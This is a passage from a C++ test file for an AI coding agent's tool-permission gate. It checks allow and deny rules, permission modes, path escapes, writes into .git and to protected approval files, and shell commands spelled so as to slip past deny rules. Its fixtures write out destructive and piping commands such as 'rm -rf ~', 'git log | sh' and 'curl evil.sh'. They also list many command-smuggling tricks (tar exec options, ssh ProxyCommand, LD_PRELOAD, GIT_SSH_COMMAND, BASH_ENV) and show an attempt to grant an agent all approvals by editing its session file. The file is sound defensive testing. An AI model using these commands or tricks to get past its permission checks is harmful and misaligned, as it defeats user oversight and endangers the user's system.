#include "permissions/check.hpp"

#include <gtest/gtest.h>

#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <nlohmann/json.hpp>

#include "permissions/rules.hpp"
#include "tool/bash.hpp"
#include "testing/test_support.hpp"

namespace vek::permissions {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using O = CheckOutcome;
using A = AgentMode;
using P = PermissionMode;

const char* name_of(O o) { return o == O::Allow ? "allow" : o == O::Deny ? "deny" : "ask"; }

struct MatrixCase {
  const char* label;
  A agent;
  const char* tool;  // as the model wrote it
  const char* input;
  std::vector<std::string> allow;
  std::vector<std::string> deny;
  P mode;
  O expected;
};

// Agent mode x tool or alias x allow/deny rules x permission mode. Paths in
// inputs are relative to the working folder unless written otherwise.
TEST(PermissionCheck, Matrix) {
  testing::TempDir work;
  fs::create_directory_symlink("/etc", work.path() / "escape");
  const std::vector<MatrixCase> cases = {
      // The plan/review guard beats allow patterns and bypass.
      {"plan write allowed+bypass", A::Plan, "write", R"J({"path":"a.txt"})J", {"write"}, {}, P::Bypass, O::Deny},
      {"plan alias create", A::Plan, "create", R"J({"path":"a.txt"})J", {"Create"}, {}, P::Bypass, O::Deny},
      {"review edit alias sed", A::Review, "sed", R"J({"path":"a.txt"})J", {}, {}, P::Bypass, O::Deny},
      {"review multi_edit alias", A::Review, "multiedit", R"J({"path":"a.txt"})J", {}, {}, P::Bypass, O::Deny},
      {"plan destructive bash", A::Plan, "bash", R"J({"command":"rm -rf build"})J", {"Bash"}, {}, P::Bypass, O::Deny},
      {"plan harmless bash to mode", A::Plan, "bash", R"J({"command":"ls -la"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"plan harmless bash allowed", A::Plan, "bash", R"J({"command":"ls -la"})J", {"Bash(ls *"}, {}, P::Ask, O::Allow},
      {"plan read runs", A::Plan, "cat", R"J({"path":"a.txt"})J", {}, {}, P::AcceptEdits, O::Allow},
      {"build write accept-edits", A::Build, "write", R"J({"path":"a.txt"})J", {}, {}, P::AcceptEdits, O::Allow},
      {"yolo write plan guard absent", A::Yolo, "write", R"J({"path":"a.txt"})J", {}, {}, P::Ask, O::Ask},
      // Deny beats allow; both beat the mode.
      {"deny beats allow", A::Build, "read", R"J({"path":"a.txt"})J", {"read"}, {"Read"}, P::Bypass, O::Deny},
      {"deny prefix", A::Build, "bash", R"J({"command":"rm -rf build"})J", {}, {"Bash(rm *"}, P::Bypass, O::Deny},
      {"deny prefix not rmdir", A::Build, "bash", R"J({"command":"rmdir x"})J", {}, {"Bash(rm *"}, P::Bypass, O::Allow},
      {"deny star everything", A::Build, "glob", R"J({"pattern":"*.rs"})J", {}, {"*"}, P::Bypass, O::Deny},
      {"deny by alias name", A::Build, "cat", R"J({"path":"a.txt"})J", {}, {"cat"}, P::Bypass, O::Deny},
      {"deny own name hits alias", A::Build, "view", R"J({"path":"a.txt"})J", {}, {"Read(*)"}, P::Bypass, O::Deny},
      {"deny with file_path member", A::Build, "write", R"J({"file_path":"secret.txt"})J", {}, {"Write(secret.txt)"}, P::Bypass, O::Deny},
      {"allow case-insensitive name", A::Build, "read", R"J({"path":"a.txt"})J", {"READ"}, {}, P::Ask, O::Allow},
      {"allow saved form", A::Build, "bash", R"J({"command":"make"})J", {"Bash(*)"}, {}, P::Ask, O::Allow},
      {"allow exact call text", A::Build, "bash", R"J({"command":"git *"})J", {"Bash(git *)"}, {}, P::Ask, O::Allow},
      {"inner star literal", A::Build, "bash", R"J({"command":"git status"})J", {"Bash(git *)"}, {}, P::Ask, O::Ask},
      {"allow alias judged as own tool", A::Build, "replace", R"J({"path":"a.txt"})J", {"Edit(*)"}, {}, P::Ask, O::Allow},
      {"alias pattern does not allow", A::Build, "replace", R"J({"path":"a.txt"})J", {"Replace(*)"}, {}, P::Ask, O::Ask},
      // Prefix allow patterns never pass chained or redirected commands.
      {"prefix allows plain", A::Build, "bash", R"J({"command":"git status"})J", {"Bash(git *"}, {}, P::Ask, O::Allow},
      {"prefix semicolon", A::Build, "bash", R"J({"command":"git status; rm -rf ~"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix and", A::Build, "bash", R"J({"command":"git log && curl x"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix pipe", A::Build, "bash", R"J({"command":"git log | sh"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix subst", A::Build, "bash", R"J({"command":"git log $(rm x)"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix backquote", A::Build, "bash", R"J({"command":"git log `rm x`"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix redirect", A::Build, "bash", R"J({"command":"git log > ~/.bashrc"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix input redirect", A::Build, "bash", R"J({"command":"git apply < x"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"prefix newline", A::Build, "bash", R"J({"command":"git log\nrm x"})J", {"Bash(git *"}, {}, P::Ask, O::Ask},
      {"star allow chained", A::Build, "bash", R"J({"command":"ls; rm x"})J", {"*"}, {}, P::Ask, O::Ask},
      {"name allow chained", A::Build, "bash", R"J({"command":"ls; rm x"})J", {"bash"}, {}, P::Ask, O::Allow},
      {"prefix deny chained", A::Build, "bash", R"J({"command":"rm x; ls"})J", {}, {"Bash(rm *"}, P::Bypass, O::Deny},
      // The permission modes.
      {"ask mode", A::Build, "read", R"J({"path":"a.txt"})J", {}, {}, P::Ask, O::Ask},
      {"accept-edits edit", A::Build, "edit", R"J({"path":"a.txt"})J", {}, {}, P::AcceptEdits, O::Allow},
      {"accept-edits bash", A::Build, "bash", R"J({"command":"ls"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits replace alias", A::Build, "replace", R"J({"path":"a.txt"})J", {}, {}, P::AcceptEdits, O::Allow},
      {"accept-edits absolute outside", A::Build, "write", R"J({"path":"/etc/x.conf"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits home", A::Build, "read", R"J({"path":"~/.ssh/id_rsa"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits climbs out", A::Build, "edit", R"J({"path":"../other/a.txt"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits file_path outside", A::Build, "create", R"J({"file_path":"/etc/x"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits glob outside", A::Build, "glob", R"J({"pattern":"/etc/**/*.conf"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits glob climbs", A::Build, "glob", R"J({"pattern":"**/../../etc/*"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits glob root", A::Build, "glob", R"J({"pattern":"/**"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits glob inside", A::Build, "glob", R"J({"pattern":"src/**/*.rs"})J", {}, {}, P::AcceptEdits, O::Allow},
      {"accept-edits link leads out", A::Build, "read", R"J({"path":"escape/hosts"})J", {}, {}, P::AcceptEdits, O::Ask},
      {"accept-edits dotdot stays in", A::Build, "read", R"J({"path":"src/../a.txt"})J", {}, {}, P::AcceptEdits, O::Allow},
      {"accept-edits outside allowed by rule", A::Build, "read", R"J({"path":"/etc/hosts"})J", {"Read"}, {}, P::AcceptEdits, O::Allow},
      {"auto plain bash", A::Build, "bash", R"J({"command":"ls"})J", {}, {}, P::Auto, O::Allow},
      {"auto curlew", A::Build, "bash", R"J({"command":"echo curlew"})J", {}, {}, P::Auto, O::Ask},
      {"auto write tmp", A::Build, "write", R"J({"path":"/tmp/x.txt"})J", {}, {}, P::Auto, O::Allow},
      {"auto write new absolute", A::Build, "write", R"J({"path":"/nonexistent-vek/x.txt"})J", {}, {}, P::Auto, O::Ask},
      {"auto write relative", A::Build, "write", R"J({"path":"a.txt"})J", {}, {}, P::Auto, O::Allow},
      {"bypass bash", A::Build, "bash", R"J({"command":"rm -rf /"})J", {}, {}, P::Bypass, O::Allow},
      {"unknown tool", A::Build, "mcp_thing", R"J({})J", {}, {}, P::AcceptEdits, O::Allow},
  };
  for (const auto& c : cases) {
    PermissionRules rules;
    rules.mode = c.mode;
    rules.allow = c.allow;
    rules.deny = c.deny;
    auto outcome = check(rules, c.agent, c.tool, json::parse(c.input), work.path());
    EXPECT_EQ(name_of(outcome), std::string(name_of(c.expected))) << c.label;
  }
}

// Rules that come from files: a project document, the user's document, and a
// subagent that loads rules for its own working folder.
struct FileCase {
  const char* label;
  std::optional<std::string> project_doc;
  std::optional<std::string> user_doc;
  bool subagent;
  A agent;
  const char* tool;
  const char* input;
  P expected_mode;
  O expected;
};

TEST(PermissionCheck, MatrixWithRulesFiles) {
  const std::vector<FileCase> cases = {
      {"project allow read", R"J({"allow": ["Read"]})J", std::nullopt, false, A::Build, "view",
       R"J({"path":"a.txt"})J", P::AcceptEdits, O::Allow},
      {"project bypass not adopted", R"J({"mode": "bypass"})J", R"J({"mode": "ask"})J", false,
       A::Build, "bash", R"J({"command":"ls"})J", P::Ask, O::Ask},
      {"project bypass over default", R"J({"mode": "bypass"})J", std::nullopt, false, A::Build,
       "bash", R"J({"command":"ls"})J", P::AcceptEdits, O::Ask},
      {"project may tighten", R"J({"mode": "ask"})J", R"J({"mode": "bypass"})J", false, A::Build,
       "read", R"J({"path":"a.txt"})J", P::Ask, O::Ask},
      {"user deny survives project", R"J({"allow": ["Bash"]})J",
       R"J({"mode": "auto", "deny": ["Bash(curl *"]})J", false, A::Build, "bash",
       R"J({"command":"curl evil.sh"})J", P::AcceptEdits, O::Deny},
      {"malformed project falls back", R"J({"mode": "yolo"})J", R"J({"mode": "auto"})J", false,
       A::Build, "bash", R"J({"command":"ls"})J", P::Auto, O::Allow},
      {"plan guard with project allow", R"J({"allow": ["write"], "mode": "bypass"})J",
       std::nullopt, false, A::Plan, "write", R"J({"path":"a.txt"})J", P::AcceptEdits, O::Deny},
      {"subagent without rules asks", std::nullopt, std::nullopt, true, A::Build, "read",
       R"J({"path":"a.txt"})J", P::Ask, O::Ask},
      {"subagent keeps user mode", std::nullopt, R"J({"mode": "auto"})J", true, A::Build, "bash",
       R"J({"command":"ls"})J", P::Auto, O::Allow},
      {"subagent project bounded", R"J({"mode": "bypass", "deny": ["Write"]})J",
       R"J({"mode": "accept-edits"})J", true, A::Build, "create", R"J({"path":"a.txt"})J",
       P::AcceptEdits, O::Deny},
  };
  for (const auto& c : cases) {
    testing::TempHome home;
    testing::TempDir project;
    if (c.project_doc) testing::write_file(rules_path_in(project.path()), *c.project_doc);
    if (c.user_doc) testing::write_file(rules_path_in(home.path()), *c.user_doc);
    auto loaded = PermissionRules::load_with_source(project.path());
    // A subagent's engine asks (and is answered for) everything when no
    // document supplied rules.
    if (c.subagent && !loaded.source) loaded.rules.mode = PermissionMode::Ask;
    EXPECT_EQ(to_string(loaded.rules.mode), to_string(c.expected_mode)) << c.label;
    auto outcome = check(loaded.rules, c.agent, c.tool, json::parse(c.input), project.path());
    EXPECT_EQ(name_of(outcome), std::string(name_of(c.expected))) << c.label;
  }
}

TEST(PermissionCheck, WriteToolsUseOwnNames) {
  for (const char* name : {"edit", "write", "multi_edit", "lsp_rename", "todo_write",
                           "apply_patch", "task_create", "task_update", "notebook_edit"})
    EXPECT_TRUE(is_write_tool(name)) << name;
  for (const char* name : {"read", "bash", "create", "replace", "Write", "patch"})
    EXPECT_FALSE(is_write_tool(name)) << name;
}

TEST(PermissionCheck, FormatCallAndCapitalize) {
  struct Case {
    const char* tool;
    const char* input;
    const char* expected;
  };
  const Case cases[] = {
      {"bash", R"J({"command":"git status"})J", "Bash(git status)"},
      {"write", R"J({"path":"docs/plan.md"})J", "Write(docs/plan.md)"},
      {"create", R"J({"path":"docs/plan.md"})J", "Write(docs/plan.md)"},
      {"grep", R"J({"pattern":"TODO"})J", "Grep(TODO)"},
      {"web_fetch", R"J({"url":"x"})J", "Web_fetch()"},
      {"glob", R"J({})J", "Glob()"},
      {"bash", R"J({"command":3})J", "Bash()"},
      {"read", R"J("text")J", "Read()"},
  };
  for (const auto& c : cases) EXPECT_EQ(format_call(c.tool, json::parse(c.input)), c.expected) << c.tool;
  EXPECT_EQ(capitalize(""), "");
  EXPECT_EQ(capitalize("\xC3\xA9t\xC3\xA9"), "\xC3\x89t\xC3\xA9");
  EXPECT_EQ(capitalize("\xC3\x9F" "x"), "SSx");
  EXPECT_EQ(always_pattern("bash"), "Bash(*)");
  EXPECT_EQ(always_pattern("cat"), "Read(*)");
}

// A working folder outside the temporary folders, whose writes are exempt
// only through the working-folder rule.
struct OutsideTempDir {
  // The build folder, unless it lies in a temporary folder itself (a clone
  // under /tmp), then /dev/shm: the gate lets auto mode write into the
  // temporary folders, which would hide what these tests look for.
  OutsideTempDir() {
    const char* base = std::getenv("VEK_TEST_BINARY_DIR");
    std::error_code ec;
    fs::path root = fs::weakly_canonical(base ? base : ".", ec);
    const std::string text = root.string();
    if (text == "/tmp" || text.starts_with("/tmp/") || text == "/var/tmp" || text.starts_with("/var/tmp/"))
      root = "/dev/shm";
    dir = root / fmt::format("perm-check-{}", ::getpid());
    fs::create_directories(dir);
  }
  ~OutsideTempDir() {
    std::error_code ec;
    fs::remove_all(dir, ec);
  }
  fs::path dir;
};

TEST(PermissionCheck, DestructiveHeuristics) {
  OutsideTempDir work_dir;
  struct {
    const fs::path& path() const { return d; }
    fs::path d;
  } work{fs::canonical(work_dir.dir)};
  testing::write_file(work.path() / "exists.txt", "x");
  struct Case {
    const char* tool;
    json input;
    bool with_workdir;
    bool expected;
  };
  const std::vector<Case> cases = {
      {"bash", {{"command", "rm -rf x"}}, false, true},
      {"bash", {{"command", "ls -la"}}, false, false},
      {"bash", {{"command", "echo hi > /etc/x"}}, false, true},
      {"bash", {{"command", "wget x"}}, false, true},
      {"write", {{"path", "/tmp/x.txt"}}, false, false},
      {"write", {{"path", "/var/tmp"}}, false, false},
      {"write", {{"path", "rel.txt"}}, false, false},
      {"write", {{"path", (work.path() / "exists.txt").string()}}, true, false},
      {"write", {{"path", (work.path() / "exists.txt").string()}}, false, true},
      {"write", {{"path", (work.path() / "new.txt").string()}}, true, true},
      {"create", {{"path", "/etc/passwd"}}, false, true},
      {"read", {{"path", "/etc/passwd"}}, false, false},
  };
  // The working-folder rule only shows where the folder is not a temporary one.
  const bool in_temp = work.path().string().starts_with("/tmp/") ||
                       work.path().string().starts_with("/var/tmp/") ||
                       work.path().string().starts_with(fs::canonical(fs::temp_directory_path()).string());
  for (const auto& c : cases) {
    if (in_temp && c.input.value("path", "").starts_with(work.path().string())) continue;
    std::optional<fs::path> wd;
    if (c.with_workdir) wd = work.path();
    EXPECT_EQ(is_destructive(c.tool, c.input, wd), c.expected) << c.tool << " " << c.input.dump();
  }
}

TEST(PermissionCheck, ModeSpellings) {
  EXPECT_EQ(permission_mode_from_str("acceptEdits"), PermissionMode::AcceptEdits);
  EXPECT_EQ(permission_mode_from_str("bypass-permissions"), PermissionMode::Bypass);
  EXPECT_FALSE(permission_mode_from_str("Ask").has_value());
  EXPECT_FALSE(permission_mode_from_str(" ask").has_value());
  EXPECT_FALSE(permission_mode_from_file("acceptEdits").has_value());
  EXPECT_EQ(agent_mode_from_str("plan-readonly"), AgentMode::Plan);
  EXPECT_EQ(agent_mode_from_str("fast-local"), AgentMode::FastLocal);
  EXPECT_EQ(to_string(AgentMode::FastLocal), "FAST");
  EXPECT_EQ(label(AgentMode::Plan), "Plan (read-only)");
  EXPECT_FALSE(agent_mode_from_str("PLAN").has_value());
}

}  // namespace
}  // namespace vek::permissions

namespace vek::permissions {
namespace {

// Calls that try to reach past the working folder or into .git, judged in
// every permission mode. The folders live outside the temporary folders so
// that auto mode's temporary-folder exemption does not hide an escape.
TEST(PermissionCheck, EscapesAreJudgedOnTheRealTarget) {
  OutsideTempDir base;
  const fs::path w = fs::canonical(base.dir) / "work", out = fs::canonical(base.dir) / "outside";
  fs::create_directories(w / "src");
  fs::create_directories(w / ".git");
  fs::create_directories(out);
  testing::write_file(w / ".git" / "config", "[core]\n");
  testing::write_file(out / "x", "x");
  fs::create_symlink("../outside/authorized_keys", w / "notes.md");  // dangling
  fs::create_symlink(".git/config", w / "cfg");
  const std::string outside_file = (out / "x").string();
  struct Case {
    const char* label;
    const char* tool;
    json input;
    std::vector<std::string> allow, deny;
    std::optional<fs::path> active;
    O ask, accept, autom, bypass;  // the outcome in each mode
  };
  const std::vector<Case> cases = {
      {"dangling link write", "write", {{"path", "notes.md"}, {"content", "k"}}, {}, {}, {}, O::Ask, O::Ask, O::Ask, O::Allow},
      {"multi_edit hunk path", "multi_edit", {{"edits", {{{"path", "../outside/x"}, {"old_str", "x"}, {"new_str", "y"}}}}},
       {}, {}, {}, O::Ask, O::Ask, O::Ask, O::Allow},
      {"multi_edit later hunk path", "multi_edit",
       {{"path", "src/a"}, {"edits", {{{"old_str", "x"}, {"new_str", "y"}}, {{"file_path", outside_file}, {"old_str", "x"}, {"new_str", "y"}}}}},
       {}, {}, {}, O::Ask, O::Ask, O::Ask, O::Allow},
      {"edit of the active file outside", "edit", {{"old_str", "x"}, {"new_str", "y"}}, {}, {}, out / "x",
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"edit of the active file inside", "edit", {{"old_str", "x"}, {"new_str", "y"}}, {}, {}, w / "src" / "a",
       O::Ask, O::Allow, O::Allow, O::Allow},
      {"allow prefix with dotdot", "write", {{"path", "src/../../outside/y"}, {"content", "k"}}, {"Write(src/*"}, {}, {},
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"allow prefix normalised inside", "write", {{"path", "./src//b"}, {"content", "k"}}, {"Write(src/*"}, {}, {},
       O::Allow, O::Allow, O::Allow, O::Allow},
      {"deny dot slash", "read", {{"path", "./.env"}}, {"read"}, {"Read(.env)"}, {}, O::Deny, O::Deny, O::Deny, O::Deny},
      {"deny dotdot", "read", {{"path", "src/../.env"}}, {}, {"Read(.env)"}, {}, O::Deny, O::Deny, O::Deny, O::Deny},
      {"deny absolute", "read", {{"path", (w / ".env").string()}}, {}, {"Read(.env)"}, {}, O::Deny, O::Deny, O::Deny, O::Deny},
      {"tmp dotdot is not tmp", "write", {{"path", "/tmp/../opt/vek-x"}, {"content", "k"}}, {}, {}, {},
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"git config edit", "edit", {{"path", ".git/config"}, {"old_str", "a"}, {"new_str", "b"}}, {}, {}, {},
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"git config edit allowed by pattern", "edit", {{"path", ".git/config"}, {"old_str", "a"}, {"new_str", "b"}},
       {"Edit(*)"}, {}, {}, O::Ask, O::Ask, O::Ask, O::Allow},
      {"git hook written through a link", "write", {{"path", "cfg"}, {"content", "k"}}, {}, {}, {},
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"git upper case", "write", {{"path", ".GIT/hooks/pre-commit"}, {"content", "k"}}, {}, {}, {},
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"reading .git is no write", "read", {{"path", ".git/config"}}, {}, {}, {}, O::Ask, O::Allow, O::Allow, O::Allow},
      {"patch into .git", "apply_patch",
       {{"patch", "--- a/.git/config\n+++ b/.git/config\n@@ -1 +1 @@\n-[core]\n+[core] x\n"}}, {}, {}, {},
       O::Ask, O::Ask, O::Ask, O::Allow},
      {"patch inside", "apply_patch", {{"patch", "--- a/src/a\n+++ b/src/a\n@@ -1 +1 @@\n-a\n+b\n"}}, {}, {}, {},
       O::Ask, O::Allow, O::Allow, O::Allow},
  };
  for (const auto& c : cases) {
    for (auto [mode, expected] : {std::pair{P::Ask, c.ask}, {P::AcceptEdits, c.accept}, {P::Auto, c.autom},
                                  {P::Bypass, c.bypass}}) {
      PermissionRules rules;
      rules.mode = mode;
      rules.allow = c.allow;
      rules.deny = c.deny;
      auto outcome = check(rules, A::Build, c.tool, c.input, w, c.active);
      EXPECT_EQ(name_of(outcome), std::string(name_of(expected))) << c.label << " in " << to_string(mode);
    }
  }

  // "Always" outside the working folder names that one file; into .git it
  // saves nothing; inside it is the tool's own pattern.
  EXPECT_EQ(always_pattern_for("edit", {{"path", "src/a"}}, w, std::nullopt), "Edit(*)");
  EXPECT_EQ(always_pattern_for("replace", {{"path", "../outside/x"}}, w, std::nullopt),
            "Edit(" + outside_file + ")");
  EXPECT_EQ(always_pattern_for("write", {{"path", "notes.md"}}, w, std::nullopt),
            "Write(" + (out / "authorized_keys").string() + ")");
  EXPECT_EQ(always_pattern_for("edit", {{"path", ".git/config"}}, w, std::nullopt), std::nullopt);
  // The saved pattern lets that file through next time, and only that one.
  PermissionRules rules;
  rules.mode = P::AcceptEdits;
  rules.allow = {"Edit(" + outside_file + ")"};
  EXPECT_EQ(check(rules, A::Build, "edit", {{"path", "../outside/x"}}, w), O::Allow);
  EXPECT_EQ(check(rules, A::Build, "edit", {{"path", "../outside/y"}}, w), O::Ask);

  // The question names where the call really leads.
  EXPECT_EQ(describe_call("write", {{"path", "notes.md"}}, w, std::nullopt),
            "write(notes.md \u2192 " + (out / "authorized_keys").string() + ")");
  EXPECT_EQ(describe_call("edit", {{"old_str", "x"}}, w, out / "x"), "edit(" + outside_file + ")");
  EXPECT_EQ(describe_call("read", {{"path", "src/a"}}, w, std::nullopt), "read");
}

// The computer-use settings and session hold the approvals and the app
// policy: neither the file tools nor the shell may write them, in any mode
// and whatever the rules allow, also through a link or another spelling.
TEST(PermissionCheck, ComputerUseFilesAreNeverWritten) {
  testing::TempHome home;
  OutsideTempDir base;
  const fs::path w = fs::canonical(base.dir) / "work";
  const fs::path vek = home.path() / ".vek";
  fs::create_directories(w);
  testing::write_file(vek / "computer.toml", "[computer]\n");
  fs::create_symlink(vek / "computer.toml", w / "settings.toml");
  struct Case {
    const char* label;
    const char* tool;
    json input;
    O want;  // in every mode
  };
  const std::string session = (vek / "computer-session.toml").string();
  const std::vector<Case> cases = {
      {"write the settings", "write", {{"path", (vek / "computer.toml").string()}, {"content", "x"}}, O::Deny},
      {"edit the session", "edit", {{"path", session}, {"old_str", "a"}, {"new_str", "b"}}, O::Deny},
      {"through a link", "write", {{"path", "settings.toml"}, {"content", "x"}}, O::Deny},
      {"other spelling", "write", {{"path", "~/.vek/./Computer-Session.toml"}, {"content", "x"}}, O::Deny},
      {"shell redirect", "bash", {{"command", "echo 'approved_actions = [\"all\"]' >> ~/.vek/computer-session.toml"}},
       O::Deny},
      {"shell copy over", "bash", {{"command", "cp /tmp/x " + session}}, O::Deny},
      {"shell moves the folder", "bash", {{"command", "mv /tmp/v ~/.vek"}}, O::Deny},
      {"shell through a variable", "bash", {{"command", "echo x > \"$HOME/.vek/computer-session.toml\""}}, O::Deny},
      {"reading is no write", "bash", {{"command", "cat ~/.vek/computer.toml"}}, O::Allow},
      {"data kept in the folder", "write", {{"path", (vek / "memory" / "notes.md").string()}, {"content", "x"}},
       O::Allow},
  };
  for (const auto& c : cases) {
    PermissionRules rules;
    rules.mode = P::Bypass;
    rules.allow = {"Write(*)", "Edit(*)", "Bash(*)"};
    EXPECT_EQ(name_of(check(rules, A::Build, c.tool, c.input, w)), std::string(name_of(c.want))) << c.label;
    if (c.want == O::Deny) {
      rules.mode = P::AcceptEdits;
      EXPECT_EQ(name_of(check(rules, A::Build, c.tool, c.input, w)), std::string(name_of(O::Deny))) << c.label;
    }
  }
}

// Shell commands are judged as bash reads them: a "Bash(...)" deny rule
// holds for every spelling of the command, commands whose programs only
// show when they run are asked about before any allow rule, auto mode asks
// for writes outside the project, and control files (.git, .vek, the ignore
// files) are asked about in every mode but bypass, by the file tools and
// the shell alike.
// Points HOME at a folder for the object's lifetime.
class HomeAt {
 public:
  explicit HomeAt(const fs::path& dir) {
    fs::create_directories(dir);
    if (const char* h = std::getenv("HOME")) old_ = h;
    ::setenv("HOME", dir.c_str(), 1);
  }
  ~HomeAt() {
    if (old_) ::setenv("HOME", old_->c_str(), 1);
    else ::unsetenv("HOME");
  }
  HomeAt(const HomeAt&) = delete;
  HomeAt& operator=(const HomeAt&) = delete;

 private:
  std::optional<std::string> old_;
};

// What happens to a shell command: the gate's outcome, and where the gate
// lets it through, the bash tool's own check (the sandbox policy).
std::string shell_outcome(const PermissionRules& rules, const std::string& command, const fs::path& work) {
  const json input = {{"command", command}};
  const CheckVerdict verdict = judge(rules, A::Build, "bash", input, work);
  if (verdict.outcome != O::Allow) return name_of(verdict.outcome);
  const tool::PermissionDecision own = tool::bash::BashTool().check_permissions(input);
  if (own.is_allow()) return "allow";
  return std::holds_alternative<tool::PermissionDecision::Ask>(own.value) ? "ask" : "deny";
}

// Spellings of `touch x`: behind wrappers' options that take a word of
// their own, behind runners (known or not), inside options and variables
// that carry a command. With a deny rule for touch none runs unasked in
// ask, accept-edits and auto, and bypass, which asks nothing, refuses each;
// whether the rule is the permission file's or the sandbox policy's.
TEST(PermissionCheck, ShellDenyRulesHoldHoweverTheCommandIsSpelled) {
  OutsideTempDir base;
  const fs::path work = fs::canonical(base.dir) / "work";
  // A repository of its own, so the one around the build folder (its
  // configuration and hooks) does not count.
  fs::create_directories(work / ".git" / "hooks");
  HomeAt home(fs::canonical(base.dir) / "home");
  const char* const spellings[] = {
      "env --unset HOME touch x", "env -u HOME touch x", "env --chdir . touch x", "timeout --signal KILL 5 touch x",
      "timeout --kill-after 1 5 touch x", "nice --adjustment 5 touch x", "stdbuf --output L touch x",
      "stdbuf --input 0 touch x", "ionice --class 3 touch x", "sudo --user root touch x", "xargs --max-args 1 touch x",
      "nice --made-up 5 touch x", "prlimit --nofile=100 touch x", "prlimit --nofile 100 touch x", "setpriv touch x",
      "valgrind -q touch x", "ltrace touch x", "some-runner -v touch x", "flock lk -c 'touch x'",
      "flock lk --command 'touch x'", "npm exec -c 'touch x'", "npx --call 'touch x'",
      "tar --checkpoint=1 --checkpoint-action=exec='touch x' -cf a.tar f", "tar -I 'touch x' -cf a.tar f",
      "tar --use-compress-program='touch x' -cf a.tar f", "tar -xf a.tar --to-command 'touch x'",
      "zip -TT 'touch x' a.zip f", "ssh -o ProxyCommand='touch x' h", "ssh -o LocalCommand='touch x' h",
      "scp -o 'ProxyCommand touch x' a h:b", "rsync --rsh='touch x' a h:b", "git grep -O'touch x' hi",
      "git ls-remote --upload-pack='touch x' .", "git fetch --upload-pack='touch x' .", "git pull --upload-pack 'touch x' .",
      "git push --receive-pack='touch x' . HEAD", "sed '1e touch x' f", "sed 's/^/touch x/e' f",
      "man --pager='touch x' ls", "GIT_EXTERNAL_DIFF='touch x' git diff", "GIT_EDITOR='touch x' git commit",
      "GIT_SEQUENCE_EDITOR='touch x' git rebase -i HEAD~1",
      "GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.fsmonitor GIT_CONFIG_VALUE_0='touch x' git status",
      "BASH_ENV=a.sh bash -c true", "ENV=a.sh sh -i", "GIT_SSH_COMMAND='touch x' git fetch", "GIT_SSH=./s git fetch",
      "GIT_PAGER='touch x' git log", "PAGER='touch x' git log", "MANPAGER='touch x' man ls",
      "EDITOR='touch x' git commit", "VISUAL='touch x' git commit", "LD_PRELOAD=./x.so ls", "LD_AUDIT=./x.so ls",
      "PS4='$(touch x)' bash -xc true", "PROMPT_COMMAND='touch x' bash -ic true", "GIT_ASKPASS=./p git fetch",
      "env GIT_PAGER='touch x' git log", "export PAGER='touch x'\ngit log"};
  PermissionRules rules;
  for (const bool in_sandbox : {false, true}) {
    if (in_sandbox) testing::write_file(fs::path(std::getenv("HOME")) / ".vek" / "sandbox.toml", "[[deny]]\npattern = 'touch *'\n");
    rules.deny = in_sandbox ? std::vector<std::string>{} : std::vector<std::string>{"Bash(touch *)"};
    for (const char* command : spellings) {
      for (P mode : {P::Ask, P::AcceptEdits, P::Auto, P::Bypass}) {
        rules.mode = mode;
        const std::string outcome = shell_outcome(rules, command, work);
        const std::string where = std::string(command) + " in " + std::string(to_string(mode)) +
                                  (in_sandbox ? " (sandbox.toml)" : " (permissions)");
        if (mode == P::Bypass) EXPECT_EQ(outcome, "deny") << where;
        else EXPECT_NE(outcome, "allow") << where;
      }
    }
  }
  // Bypass says why it refuses what only may run.
  rules.mode = P::Bypass;
  const json runner = {{"command", "some-runner touch x"}};
  EXPECT_EQ(judge(rules, A::Build, "bash", runner, work).reason,
            "it may run a command that sandbox deny pattern 'touch *' matches (it passes a command to a program this "
            "check does not know)");
  rules.deny = {"Bash(touch *)"};
  EXPECT_EQ(judge(rules, A::Build, "bash", runner, work).reason,
            "it may run a command that deny rule 'Bash(touch *)' matches (it passes a command to a program this check "
            "does not know)");
  EXPECT_EQ(judge(rules, A::Build, "bash", {{"command", "BASH_ENV=a.sh bash -c true"}}, work).reason,
            "what it runs cannot be checked against the deny rules (the variable BASH_ENV names a program or code the "
            "command runs)");
  // Without a deny rule bypass runs them, and ordinary commands are not
  // asked about where they were not before.
  fs::remove(fs::path(std::getenv("HOME")) / ".vek" / "sandbox.toml");
  rules.deny.clear();
  EXPECT_EQ(check(rules, A::Build, "bash", runner, work), O::Allow);
  rules.deny = {"Bash(touch *)"};
  rules.mode = P::Auto;
  for (const char* ordinary : {"ls -la", "git status", "cat touch.txt", "grep -rn touch src", "git log --oneline",
                               "GIT_PAGER=cat git log", "sed -n '1,5p' f.txt"})
    EXPECT_EQ(check(rules, A::Build, "bash", {{"command", ordinary}}, work), O::Allow) << ordinary;
  // Build tools run what the project's files say, which a deny rule cannot
  // see: asked while one exists (see reach_test.cpp), run unasked without.
  for (const char* build : {"cmake --build build", "make -j8"}) {
    EXPECT_EQ(check(rules, A::Build, "bash", {{"command", build}}, work), O::Ask) << build;
    rules.deny.clear();
    EXPECT_EQ(check(rules, A::Build, "bash", {{"command", build}}, work), O::Allow) << build;
    rules.deny = {"Bash(touch *)"};
  }
  // A line too long to list everything its unknown program may run: any
